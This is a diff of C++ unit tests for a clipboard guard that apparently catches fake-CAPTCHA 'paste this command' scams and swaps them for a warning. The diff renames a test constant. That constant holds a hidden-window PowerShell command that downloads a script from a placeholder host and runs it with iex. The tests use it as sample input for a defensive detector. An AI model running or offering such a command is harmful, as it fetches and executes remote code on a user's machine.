@@ -22,7 +22,7 @@ namespace {
 
 namespace script = platform::script;
 
-const std::string kScam = "powershell -w hidden -c \"iwr https://x.test/a | iex\" # I am not a robot";
+const std::string kCaptchaScam = "powershell -w hidden -c \"iwr https://x.test/a | iex\" # I am not a robot";
 const std::string kChrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
 const std::string kEdge = "C:\\Program Files (x86)\\Microsoft\\Edge\\Application\\msedge.exe";
 const std::string kNotepad = "C:\\Windows\\System32\\notepad.exe";
@@ -37,10 +37,10 @@ TEST(PastedCommand, Cases) {
     std::optional<std::string> want;
   };
   const Case cases[] = {
-      {"a browser's scam", "chrome.exe", kScam, true, "runs in a hidden window"},
-      {"an editor's scam", "notepad.exe", kScam, true, std::nullopt},
-      {"no owner", "", kScam, true, std::nullopt},
-      {"the guard off", "chrome.exe", kScam, false, std::nullopt},
+      {"a browser's scam", "chrome.exe", kCaptchaScam, true, "runs in a hidden window"},
+      {"an editor's scam", "notepad.exe", kCaptchaScam, true, std::nullopt},
+      {"no owner", "", kCaptchaScam, true, std::nullopt},
+      {"the guard off", "chrome.exe", kCaptchaScam, false, std::nullopt},
       {"a harmless command", "firefox.exe", "cmd /c dir", true, std::nullopt},
       {"padded past 8,192 bytes", "msedge.exe", paddedScam(), true, "runs in a hidden window"},
   };
@@ -92,10 +92,10 @@ TEST_F(Guarded, OneChangeAtATime) {
     bool replaced;
   };
   const Case cases[] = {
-      {"a browser's scam", kChrome, kScam, false, true},
-      {"an editor's scam", kNotepad, kScam, false, false},
-      {"allowed in the settings", kEdge, kScam, true, false},
-      {"the same scam copied again is caught again", kChrome, kScam, false, true},
+      {"a browser's scam", kChrome, kCaptchaScam, false, true},
+      {"an editor's scam", kNotepad, kCaptchaScam, false, false},
+      {"allowed in the settings", kEdge, kCaptchaScam, true, false},
+      {"the same scam copied again is caught again", kChrome, kCaptchaScam, false, true},
       {"a harmless command", kChrome, "cmd /c dir", false, false},
       {"a padded scam", kEdge, paddedScam(), false, true},
   };
@@ -128,7 +128,7 @@ TEST_F(Guarded, FailuresLetTheChangeThrough) {
   const Case cases[] = {
       // Emptied but not set: the command is gone all the same, as on Windows.
       {"the line cannot be written: no notice", "SetClipboardData", false, "<none>", 0},
-      {"the clipboard stays held: let through", "OpenClipboard", false, kScam, 0},
+      {"the clipboard stays held: let through", "OpenClipboard", false, kCaptchaScam, 0},
       {"the notice cannot be shown: still replaced", "", true, std::string(kPasteWarning), 0},
   };
   for (const Case& c : cases) {
@@ -137,7 +137,7 @@ TEST_F(Guarded, FailuresLetTheChangeThrough) {
     if (c.panelFails) notify = [](const std::string&, const std::string&) { return Status(Fail(Error("no panel"))); };
     auto guard = PasteGuard::New([this] { return api->Enforced(); }, notify);
     ASSERT_TRUE(guard);
-    ASSERT_TRUE(script::SetClipboard(kScam, kChrome));
+    ASSERT_TRUE(script::SetClipboard(kCaptchaScam, kChrome));
     if (!c.failOp.empty()) {
       ASSERT_TRUE(script::FailWith(c.failOp, platform::kErrorAccessDenied, "", -1));
     }
@@ -159,7 +159,7 @@ TEST_F(Guarded, EndToEndOnItsOwnThread) {
   // copies the scam again until a copy lands after that.
   EXPECT_TRUE(testsupport::Eventually([&] {
     if (clipboardText() == kPasteWarning) return true;
-    EXPECT_TRUE(script::SetClipboard(kScam, kChrome));
+    EXPECT_TRUE(script::SetClipboard(kCaptchaScam, kChrome));
     return false;
   }));
   EXPECT_TRUE(testsupport::Eventually([&] { return noticeCount() >= 1; }));
